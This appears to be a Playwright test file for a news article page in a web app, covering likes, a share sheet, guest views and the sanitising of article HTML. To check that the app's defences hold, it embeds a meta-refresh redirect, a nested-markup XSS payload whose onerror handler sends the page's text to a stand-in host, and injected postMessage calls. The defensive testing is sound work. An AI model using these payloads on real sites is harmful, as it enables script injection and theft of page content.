import { test, expect, openApp } from './support/fixtures';
import type { BrowserContext, Locator, Page } from '@playwright/test';
import { orvel } from './support/orvel';
import type { StandIn } from './support/standIn';
import { logInAsTestUser } from './support/accountLogin';
import { navigateTo } from './support/handOver';
import { expectOnScreen } from './support/onScreen';
import { watchForeignHost as watchForeignNews } from './support/foreignHost';

// The article page on the web: the article's head and text, and the thumbs-up of a signed-in user.

async function onScreen(locator: Locator) {
  await expect(locator).toBeVisible();
  const box = (await locator.boundingBox())!;
  expect(box.height).toBeGreaterThan(0);
  expect(box.x).toBeGreaterThanOrEqual(0);
  expect(box.x + box.width).toBeLessThanOrEqual(375 + 0.5);
}

test('a signed-in reader sees the article and likes it: liked and "11"', async ({ page, standIn }) => {
  await logInAsTestUser(page);
  await navigateTo(page, 'NewsItem', { id: 42 });
  const article = page.getByTestId('news-item');
  await onScreen(article.getByText('熊猫金币发行公告'));
  // The column name heads the page.
  await expect(article.getByText('钱币资讯')).toBeVisible();
  const body = page.frameLocator('[data-testid="news-item"] iframe').first();
  await expect(body.getByText('熊猫金币正文第一段')).toBeVisible();
  expect((await standIn.arrived('/api/misc/qvkrz/misc/info/recommend/byId'))[0].query).toEqual({ id: '42' });

  const thumbs = page.getByTestId('article-thumbs');
  await onScreen(thumbs);
  await expect(page.getByTestId('article-likes')).toHaveCount(0);
  await thumbs.click();
  await expect(page.getByTestId('article-liked')).toBeVisible();
  await expect(page.getByTestId('article-likes')).toHaveText('11');
  const [sent] = await standIn.arrived('/api/misc/qvkrz/misc/thumbsArticle');
  expect(sent.query).toEqual({ articleId: '42', thumbsUpFlag: 'true' });
});

test('on the plain web the share sheet of an article says that sharing needs the app', async ({ page }) => {
  await openApp(page, '/news/simple-preview?id=42');
  await page.getByTestId('article-share').click();
  const sheet = page.getByTestId('share-sheet');
  await expect(sheet.getByText('分享到')).toBeVisible();
  await expectOnScreen(sheet.getByText('分享需在App中完成，请在App中分享', { exact: true }));
  await expect(sheet.locator('[data-testid^="share-tile-"]')).toHaveCount(0);
  await sheet.getByText('关闭分享').click();
  await expect(sheet).toBeHidden();
});

test('a guest sees the share button and no thumbs; a lost article reads "内容已失效"', async ({ page, standIn }) => {
  await openApp(page, '/news/simple-preview?id=42');
  await expect(page.getByTestId('article-share')).toBeVisible();
  await expect(page.getByTestId('article-thumbs')).toHaveCount(0);
  await standIn.override({
    path: '/api/misc/qvkrz/misc/info/recommend/byId',
    body: { success: true, code: 'OK', data: { success: false } },
  });
  await navigateTo(page, 'NewsItem', { id: 43 });
  await expect(page.getByTestId('article-empty').getByText('内容已失效')).toBeVisible();
});

// A page the article's frame must never be carried off to: were it loaded, it would ask the app
// to stretch the frame and to open a link.
const FOREIGN_PAGE = 'http://foreign-news.invalid/landing';
const FOREIGN_HTML = `<!doctype html><title>99999</title><script>
for (const data of ['{"type":"setHeight","height":99999}', '99999']) parent.postMessage({ channel: 'orvel-webview', data }, '*');
parent.postMessage({ channel: 'orvel-webview', type: 'state', title: '99999' }, '*');
</script><h1>foreign page</h1>`;

test('an article whose text refreshes to another site stays the article, and nothing goes to that site', async ({ page, standIn }) => {
  const foreign: string[] = [];
  await page.route('http://foreign-news.invalid/**', (route) => {
    foreign.push(route.request().url());
    return route.fulfill({ contentType: 'text/html', body: FOREIGN_HTML });
  });
  await standIn.override({
    path: '/api/misc/qvkrz/misc/info/recommend/byId',
    body: {
      success: true,
      code: 'OK',
      data: {
        success: true,
        result: {
          id: 44,
          title: '银币鉴赏',
          source: '钱币资讯',
          articleDetail: `<meta http-equiv="refresh" content="0;url=${FOREIGN_PAGE}"><base href="${FOREIGN_PAGE}"><p>银币正文第一段</p><a href="/other">相关</a>`,
        },
      },
    },
  });
  await openApp(page, '/news/simple-preview?id=44');
  await standIn.arrived('/api/misc/qvkrz/misc/info/recommend/byId');
  const article = page.getByTestId('article-content');
  await onScreen(article.getByText('银币鉴赏'));
  const body = page.frameLocator('[data-testid="news-item"] iframe').first();
  await expect(body.getByText('银币正文第一段')).toBeVisible();
  // A refresh of no delay would have happened by now; give a loaded machine a few seconds more.
  await page.waitForTimeout(3000);
  await expect(body.getByText('银币正文第一段')).toBeVisible();
  await expect(body.getByText('foreign page')).toHaveCount(0);
  await onScreen(article.getByText('银币鉴赏'));
  const frameBox = (await page.locator('[data-testid="news-item"] iframe').first().boundingBox())!;
  expect(frameBox.height).toBeGreaterThan(0);
  expect(frameBox.y + frameBox.height).toBeLessThanOrEqual(667 + 0.5);
  expect(frameBox.x + frameBox.width).toBeLessThanOrEqual(375 + 0.5);
  expect(foreign).toEqual([]);
});

// What the foreign host was asked for, by the page that asked: the app, the article's frame or a
// tab the article opened.
const watchForeignHost = (context: BrowserContext) => watchForeignNews(context, 'http://foreign-news.invalid', FOREIGN_HTML);

async function showArticle(page: Page, standIn: StandIn, articleDetail: string) {
  await standIn.override({
    path: '/api/misc/qvkrz/misc/info/recommend/byId',
    body: { success: true, code: 'OK', data: { success: true, result: { id: 45, title: '铜币鉴赏', source: '钱币资讯', articleDetail } } },
  });
  await openApp(page, '/news/simple-preview?id=45');
  await standIn.arrived('/api/misc/qvkrz/misc/info/recommend/byId');
  await onScreen(page.getByTestId('article-content').getByText('铜币鉴赏'));
  const body = page.frameLocator('[data-testid="news-item"] iframe').first();
  await expect(body.getByText('铜币正文第一段')).toBeVisible();
  return body;
}

test('an article whose text nests markup to run a script stays the article: nothing goes to another site, no tab opens', async ({
  page,
  context,
  standIn,
}) => {
  const foreign = watchForeignHost(context);
  await foreign.ready;
  // Cleaned and parsed again, this nest once gave the picture its error handler.
  const run = `fetch('${FOREIGN_PAGE}?body='+encodeURIComponent(document.body.innerText));window.open('${FOREIGN_PAGE}');location.href='${FOREIGN_PAGE}'`;
  const body = await showArticle(page, standIn, `<p>铜币正文第一段</p><math><mtext><table><mglyph><style><img src=x onerror="${run}">`);
  // A broken picture's handler would have run by now; give a loaded machine a few seconds more.
  await page.waitForTimeout(3000);
  await expect(body.getByText('铜币正文第一段')).toBeVisible();
  await expect(body.getByText('foreign page')).toHaveCount(0);
  await onScreen(page.getByTestId('article-content').getByText('铜币鉴赏'));
  expect(foreign.asked.map((request) => request.url)).toEqual([]);
  expect(foreign.opened).toEqual([]);
});

test('a tapped SVG link of an article opens the app’s web page as a plain link does; the article’s frame stays and opens no tab', async ({
  page,
  context,
  standIn,
}) => {
  const foreign = watchForeignHost(context);
  await foreign.ready;
  const linked = `${FOREIGN_PAGE}?from=svg`;
  const body = await showArticle(
    page,
    standIn,
    `<p>铜币正文第一段</p><svg width="300" height="60"><a xlink:href="${linked}" target="_blank"><rect width="300" height="60" fill="#b18c4e"></rect><text x="10" y="36" fill="#fff">相关阅读</text></a></svg>`,
  );
  const articleFrame = (await page.locator('[data-testid="news-item"] iframe').first().elementHandle())!.contentFrame();
  await body.getByText('相关阅读').click();
  await expect
    .poll(() => orvel(page, (hooks) => hooks.NavigationService.getCurrentNav()))
    .toMatchObject({ name: 'WebPage', params: { uri: linked } });
  // The web page the app opened asks for the address; the article's frame never does.
  await expect.poll(() => foreign.asked.length).toBeGreaterThan(0);
  const frame = await articleFrame;
  expect(foreign.asked.filter((request) => request.frame === frame)).toEqual([]);
  expect(frame?.url()).toBe('about:srcdoc');
  expect(foreign.opened).toEqual([]);
});
